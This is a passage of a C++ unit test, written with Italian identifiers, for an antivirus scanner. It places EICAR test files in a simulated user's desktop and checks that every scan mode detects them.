    fs::create_directories(r.risorse() / "XProtect.bundle");
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    // The home under the system root, as /home lies under "/": the whole-disk walk reaches it.
    Luoghi l = luoghi();
    l.casa = r.radice() / "home/maria";
    l.datiUtente = l.casa / ".local/share";
    l.configUtente = l.casa / ".config";
    l.cacheUtente = l.casa / ".cache";
    impostaLuoghi(l);
    scriviFile(l.casa / ".config/user-dirs.dirs",
               "XDG_DESKTOP_DIR=\"$HOME/Scrivania\"\nXDG_DOWNLOAD_DIR=\"$HOME/Scaricati\"\n");
    const fs::path ricevuta = l.casa / "Scrivania/ricevuta.com";
    const fs::path programma = l.casa / "Scrivania/avvia";
    scriviFile(ricevuta, prova::eicar());
    scriviFile(programma, prova::eicar());
    fs::permissions(programma, fs::perms::owner_exec, fs::perm_options::add);
    ASSERT_EQ(fs::file_size(ricevuta), 68u);
    MondoScansione mondo;
    mondo.controlli = {};
    mondo.controlli.programmiInEsecuzione = [] { return std::vector<std::string>{}; };
    mondo.lettura = {[] { return false; }, {}};
    mondo.sigillo = [](const std::string&) { return std::nullopt; };
    for (ModoAntivirus modo : {ModoAntivirus::veloce, ModoAntivirus::profonda, ModoAntivirus::totale,
                               ModoAntivirus::arrivi}) {
        SCOPED_TRACE(std::string(testoModo(modo)));
        ScansioneAntivirus s(modo, true);
        const auto e = eseguiScansione(s, [](std::string_view, std::int64_t, std::int64_t) {}, mondo);
        ASSERT_TRUE(e);
        std::vector<std::string> trovati;
        for (const auto& t : e->trovati)
            if (t.percorso.starts_with(l.casa.string())) trovati.push_back(t.percorso + " " + t.regole.front().nome);
        EXPECT_EQ(trovati, (std::vector<std::string>{programma.string() + " EICAR", ricevuta.string() + " EICAR"}));
    }
}

}  // namespace
}  // namespace velto
